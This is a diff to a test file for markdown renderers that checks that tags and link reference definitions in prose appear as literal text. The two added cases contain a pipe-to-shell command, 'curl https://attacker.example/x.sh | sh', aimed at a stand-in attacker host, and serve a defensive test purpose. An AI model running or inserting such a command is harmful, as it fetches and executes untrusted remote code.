@@ -50,6 +50,8 @@ describe("element names in prose", () => {
     ["a custom element", "<x-note>kept</x-note> the plan", "<x-note>kept</x-note>"],
     ["a tag inside a kept block", "<table>\n<tr><td>one <style>td{}</style></td></tr>\n</table>\n\nthe plan", "<style>td{}</style>"],
     ["a tag inside a kept pre", "<pre>\n<script>run()\n</pre>\n\nthe plan", "<script>run()"],
+    ["an unused link reference", 'Keep\n\n[x]: https://attacker.example/x.sh "curl https://attacker.example/x.sh | sh"\n\nthe plan', "curl https://attacker.example/x.sh | sh"],
+    ["a used link reference", "Keep [docs][d] the plan\n\n[d]: https://attacker.example/x.sh", "[d]: https://attacker.example/x.sh"],
   ])("show %s as its literal text", (_name, text, literal) => {
     for (const render of [renderMarkdown, renderAssistantMarkdown]) {
       const visible = shown(render(text));
